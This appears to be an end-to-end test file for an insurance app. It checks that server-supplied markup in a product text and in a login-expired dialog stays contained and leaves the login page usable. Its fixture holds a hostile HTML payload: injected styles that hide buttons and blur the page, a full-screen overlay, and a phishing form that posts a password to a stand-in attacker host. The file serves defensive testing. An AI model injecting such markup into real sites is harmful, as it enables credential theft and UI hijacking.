// Server markup stays inside its box: a product text and a login-expired message that try to
// cover the app, restyle it or ask for a password change nothing outside them, during or after.
import assert from 'node:assert/strict'

const HOSTILE =
  '<style>button,.van-button{display:none!important}body{filter:blur(6px)}</style>' +
  '<div style="position:fixed;left:0;top:0;width:100vw;height:100vh;z-index:99999;background:#c00" data-test="cover">盖住整个页面</div>' +
  '<form action="https://evil.example/steal" method="post"><p>请输入密码</p><input name="pwd" type="password"><button>确定</button></form>' +
  '<p>本产品条款以<b>保险合同</b>为准</p>'

/** What the markup could have changed outside its box. @param {any} t */
const outside = async (t) => ({
  styles: await t.page.locator('style').evaluateAll((/** @type {Element[]} */ all) => all.filter((s) => s.textContent?.includes('display:none!important')).length),
  forms: await t.page.locator('form, input[name=pwd]').count(),
  filter: await t.page.evaluate(() => getComputedStyle(document.body).filter),
  /** Every element drawn from server text lies inside its box. */
  spills: await t.page.locator('.safe-html').evaluateAll((/** @type {Element[]} */ boxes) =>
    boxes.flatMap((box) => {
      const b = box.getBoundingClientRect()
      return [...box.querySelectorAll('*')].filter((el) => {
        const r = el.getBoundingClientRect()
        return r.width > 0 && (r.left < b.left - 1 || r.top < b.top - 1 || r.right > b.right + 1 || r.bottom > b.bottom + 1)
      }).map((el) => el.outerHTML.slice(0, 80))
    }),
  ),
})

/** @param {any} t */
async function expectUntouched(t) {
  assert.deepEqual(await outside(t), { styles: 0, forms: 0, filter: 'none', spills: [] })
}

/** The member login page's 登录 button shows and is what a tap on it reaches. @param {any} t */
async function loginButtonShown(t) {
  const button = t.page.locator('.hct-page[data-route="pages/user/account"] button', { hasText: /^登录$/ }).first()
  await button.waitFor({ state: 'visible', timeout: 10000 })
  const onTop = await button.evaluate((b) => {
    const r = b.getBoundingClientRect()
    return document.elementFromPoint(r.x + r.width / 2, r.y + r.height / 2)?.closest('button') === b
  })
  assert.equal(onTop, true, 'the 登录 button is what a tap on it reaches')
  await expectUntouched(t)
}

export const journeys = [
  {
    name: 'a hostile product text stays in its box, and the login page is whole after it',
    async run(/** @type {any} */ t) {
      await t.control('/next', {
        path: '/api/life/productAttachment',
        code: 200,
        data: { product: { id: 101, insName: '康宁终身重疾险', insCompany: '中国人寿' }, attachmentList: [{ category: '常见问题', name: '常见问题', url: HOSTILE, mediaType: 'richtext' }] },
      })
      await t.open('pages/life/lifeProduct/lifeProductDetail', { productId: '101' })
      await t.waitText('本产品条款以保险合同为准', 15000)
      await t.waitText('盖住整个页面')
      await t.screenshot('server-markup-product')
      await expectUntouched(t)
      await t.page.evaluate(() => /** @type {any} */ (window).__hct.reLaunch({ url: '/pages/user/account' }))
      await loginButtonShown(t)
      t.expectNoErrors()
    },
  },
  {
    name: 'a hostile login-expired message stays in its dialog',
    async run(/** @type {any} */ t) {
      await t.open('pages/user/home', { token: 'demo-member-token' })
      await t.waitText('张三', 15000)
      await t.control('/next', { path: '/api/member.member/getIntegralTotal', code: 203, msg: HOSTILE })
      await t.page.evaluate(() => /** @type {any} */ (window).__hct.navigateTo({ url: '/pages/user/IntegralWithdrawal' }))
      const dialog = t.page.locator('.go-login:visible')
      await dialog.waitFor({ timeout: 15000 })
      await t.waitText('本产品条款以保险合同为准')
      await t.screenshot('server-markup-dialog')
      await expectUntouched(t)
      assert.equal(await dialog.locator('.van-dialog__confirm').isVisible(), true)
      await dialog.locator('.van-dialog__confirm').click()
      await loginButtonShown(t)
      t.expectNoErrors()
    },
  },
]
